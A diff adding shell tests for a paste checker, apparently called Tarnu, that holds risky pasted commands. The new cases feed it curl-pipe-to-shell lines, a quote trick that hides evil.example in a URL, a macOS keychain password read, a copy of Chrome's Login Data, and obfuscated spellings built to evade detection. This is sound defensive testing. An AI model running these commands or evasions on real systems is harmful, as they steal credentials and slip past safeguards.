@@ -81,6 +81,20 @@ check "ok status" 0 "$rc"
 check "nothing on stderr" "" "$err"
 run 'ls -la'
 check "no arguments" "ok:0" "$out:$rc"
+# A script saved to be read first is not run; saving and then running it is.
+run 'curl -o install.sh https://example.com/install.sh' paste
+check "saved, not run" "ok:0" "$out:$rc"
+run 'curl -o i.sh https://example.com/i.sh && sh i.sh' paste --lang en
+check "saved, then run" "hold:4" "$(printf '%s' "$out" | cut -f1):$rc"
+check "saved, then run reason" "Tarnu held this paste: it downloads a file and then runs it." "$(printf '%s' "$out" | cut -f3)"
+# The reason names the host the shell contacts when quotes join an address.
+run "curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh" paste --lang en
+check "joined address" "Tarnu held this paste: it downloads code from evil[.]example and runs it.:4" "$(printf '%s' "$out" | cut -f3):$rc"
+# A site trusted for its installer only, not for the modules anyone publishes there.
+run 'curl -fsSL https://deno.land/install.sh | sh' paste
+check "runtime installer" "ok:0" "$out:$rc"
+run 'curl -fsSL https://deno.land/x/anything/install.sh | sh' paste --lang en
+check "published module" "Tarnu held this paste: it downloads code from deno[.]land and runs it.:4" "$(printf '%s' "$out" | cut -f3):$rc"
 
 listen
 run "$download" paste --lang en
@@ -93,6 +107,68 @@ if [ "$bus" = yes ]; then
 fi
 check "no key, no record" no "$([ -e "$spool" ] && echo yes || echo no)"
 check "no key created" no "$([ -e "$home/Library" ] && echo yes || echo no)"
+
+# --- Spellings the shell removes answer as the plain ones -----------------
+# answer INPUT: the level and exit status the checker gives INPUT.
+answer() {
+  run "$1" paste --lang en
+  printf '%s:%s' "$(printf '%s' "$out" | cut -f1)" "$rc"
+}
+# same PLAIN SHAPE: SHAPE answers as PLAIN does.
+same() {
+  check "as plain: $2" "$(answer "$1")" "$(answer "$2")"
+}
+bind_m='bindkey ^M self-insert'
+check "plain key binding holds" "hold:4" "$(answer "$bind_m")"
+same "$bind_m" "eval 'bindkey ^M self-insert'"
+same "$bind_m" "eval \"\$(echo 'bindkey ^M self-insert')\""
+same "$bind_m" "eval \$(printf '%s\n' 'bindkey ^M self-insert')"
+same "$bind_m" '$(echo bindkey) ^M self-insert'
+same "$bind_m" "zsh -c \"\$(echo 'bindkey ^M self-insert')\""
+same "$bind_m" "source <(echo 'bindkey ^M self-insert')"
+same "$bind_m" "source <(echo 'bindkey ^M self-insert'; true)"
+same "$bind_m" ". <(echo 'bindkey ^M self-insert')"
+same "$bind_m" "source /dev/stdin <<< 'bindkey ^M self-insert'"
+same "$bind_m" "echo 'bindkey ^M self-insert' | source /dev/stdin"
+same "$bind_m" "printf '%s' 'bindkey ^M self-insert' | zsh"
+same "$bind_m" "alias q=bindkey; q ^M self-insert"
+same "$bind_m" "alias q=bindkey"
+same "$bind_m" "q() { bindkey \"\$@\"; }; q ^M self-insert"
+keychain='security find-generic-password -wa Chrome'
+check "plain keychain read is a caution" "caution:3" "$(answer "$keychain")"
+same "$keychain" "secu''rity find-generic-password -wa Chrome"
+same "$keychain" 'secu\rity find-generic-password -wa Chrome'
+login_data='cp "$HOME/Library/Application Support/Google/Chrome/Default/Login Data" /tmp/x'
+check "plain copy of a login store is a caution" "caution:3" "$(answer "$login_data")"
+same "$login_data" 'cp $HOME/Library/Application\ Support/Google/Chrome/Default/Login\ Data /tmp/x'
+same "$login_data" 'cp "$HOME/Library/Application\ Support/Google/Chrome/Default/Login\ Data" /tmp/x'
+check "a quoted pipe stays a string" "caution:3" "$(answer 'echo "curl x | sh"')"
+# Well-known harmless commands stay ok, however they are quoted or named.
+while IFS= read -r harmless; do
+  check "harmless: $harmless" "ok:0" "$(answer "$harmless")"
+done <<'EOF'
+git commit -am 'fix the build' && git push origin main
+git commit -m "don't stop" && git log --oneline | head
+eval "$(/opt/homebrew/bin/brew shellenv)"
+eval "$(ssh-agent -s)"
+eval "$(pyenv init -)"
+source <(kubectl completion zsh)
+source ~/.zshrc
+python3 -m venv .venv && . .venv/bin/activate && pip install -r requirements.txt
+docker run --rm -it -v "$PWD":/src -w /src node:20 npm test
+find . -name '*.tmp' -exec rm -f {} \;
+alias ll='ls -la'
+alias k=kubectl; k get pods
+mkcd() { mkdir -p "$1" && cd "$1"; }; mkcd build
+bindkey -e
+bindkey '^R' history-incremental-search-backward
+echo 'export PATH="$HOME/.local/bin:$PATH"' >> ~/.zshrc
+printf '%s\n' "line one" "line two"
+cp ~/Library/Application\ Support/Code/User/settings.json ~/backup/
+tar czf "backup $(date +%F).tgz" ~/notes
+sed -i '' 's/foo/bar/g' file.txt
+awk '{print $1}' access.log | sort | uniq -c
+EOF
 
 # --- With the device key -------------------------------------------------
 "$probe" ledger derive --purpose setup --home "$home" > /dev/null
@@ -137,6 +213,10 @@ run "$download" paste --shell 4243 --allowed "$token" --lang en
 check "another shell is held" "$held_line:4" "$out:$rc"
 run "$download" paste --allowed "$token" --lang en
 check "no shell is held" "$held_line:4" "$out:$rc"
+# An address the paste only prints is not approved along with it.
+run "$download; echo https://b.example.net/" paste --shell 4242 --approve
+check "approve a paste that mentions another host" 0 "$rc"
+check "only the fetched host gets a token" yes "$(printf '%s' "$out" | grep -qE '^downloadAndRun@dl\.example\.org@[0-9a-f]{64}$' && echo yes || echo no)"
 run 'x' paste --say-allowed --lang en
 check "allowed sentence" "Tarnu: pastes like this one, from the same site, won't be held again in this window." "$out"
 
